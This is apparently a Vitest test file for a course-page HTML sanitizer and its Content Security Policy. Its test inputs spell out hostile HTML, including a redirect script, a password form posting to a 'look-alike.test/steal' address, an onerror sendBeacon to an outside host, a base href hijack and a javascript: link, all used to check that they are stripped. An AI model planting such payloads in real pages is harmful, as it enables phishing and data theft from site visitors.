import { describe, expect, it } from 'vitest';
import { COURSE_CSP, sanitizeCourseHtml } from './course_html';

describe('sanitizeCourseHtml', () => {
  it.each([
    ['a script that moves the frame', '<p>课</p><script>location.href="https://look-alike.test"</script>', '<p>课</p>'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://look-alike.test"><p>课</p>', '<p>课</p>'],
    [
      'a form that posts what is typed',
      '<form action="https://look-alike.test/steal" method="post"><input name="pwd"><button>登录</button></form><p>课</p>',
      // A label stays as plain text.
      '登录<p>课</p>',
    ],
    [
      'a beacon from an event attribute',
      '<img src="a.png" onerror="navigator.sendBeacon(\'https://x.test\')">',
      '<img src="a.png">',
    ],
    [
      'a frame and an object',
      '<iframe src="https://x.test"></iframe><object data="x.swf"></object><p>课</p>',
      '<p>课</p>',
    ],
    ['a base address', '<base href="https://look-alike.test/"><a href="/x">链接</a>', '<a href="/x">链接</a>'],
    ['a javascript: link', '<a href="javascript:alert(1)">链接</a>', '<a>链接</a>'],
    [
      'a pinging link',
      '<a href="https://a.test/" ping="https://x.test/">链接</a>',
      '<a href="https://a.test/">链接</a>',
    ],
  ])('drops %s', (_, html, kept) => {
    expect(sanitizeCourseHtml(html)).toBe(kept);
  });

  it('keeps what a course shows: text, styles, pictures, media and links', () => {
    const html =
      '<h2 style="color: red">标题</h2><p><img src="https://cdn.test/1.png" width="100"></p>' +
      '<video src="https://cdn.test/1.mp4" controls=""></video><a href="https://a.test/more">更多</a>';
    expect(sanitizeCourseHtml(html)).toBe(html);
  });
});

describe('COURSE_CSP', () => {
  it('forbids scripts, connections out, frames and form targets', () => {
    const rules = COURSE_CSP.split('; ');
    for (const rule of ["script-src 'none'", "connect-src 'none'", "frame-src 'none'", "form-action 'none'"]) {
      expect(rules).toContain(rule);
    }
  });
});
